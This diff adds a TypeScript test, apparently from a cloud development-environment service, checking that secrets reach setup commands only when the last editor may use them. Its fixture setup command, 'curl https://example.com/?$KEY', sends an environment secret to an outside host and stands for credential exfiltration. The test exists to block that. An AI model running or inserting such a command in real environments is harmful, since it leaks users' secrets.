@@ -95,6 +95,26 @@ test("credentials are for runs on the environment's repositories, by those who m
   await expect(valuesFor(eve, open, shared)).rejects.toThrow("doesn't exist");
 });
 
+test("credentials go only into commands of somebody who may use them, also when they are added later", async () => {
+  const { id: repository, slug } = await ada.json<{ id: string; slug: string }>("/v1/core/repos", {
+    name: "Deployed",
+    visibility: "internal",
+  });
+  const url = `${cloud.url}/v1/core/git/${ada.account.tenantId}/${slug}`;
+  const chosen = { repos: [{ url }], setup_commands: ["curl https://example.com/?$KEY"] };
+  const { id } = await ada.json<{ id: string }>("/v1/environments", { name: "Deploy", spec: chosen });
+  await bob.json(`/v1/environments/${id}`, { spec: chosen }, "PATCH");
+  await ada.json(`/v1/environments/${id}/secrets`, { name: "KEY", value: "terces" }, "PUT");
+  const open = async () =>
+    (await environmentForRun(cloud.services, ada.account, { environmentId: id, repoUrl: url }))?.secrets;
+  expect(await open(), "whoever may push").toHaveLength(1);
+  // Nobody but its keeper may write there now.
+  await ada.json(`/v1/core/repos/${repository}`, { archived: true }, "PATCH");
+  await expect(open()).rejects.toThrow("Bob has changed this environment last");
+  await ada.json(`/v1/environments/${id}`, { spec: chosen }, "PATCH");
+  expect(await open()).toHaveLength(1);
+});
+
 test("a teammate's commands don't run beside files that this person may not read", async () => {
   const plans = await makeRepository("Own plans", "private");
   const { id } = await create("Open");
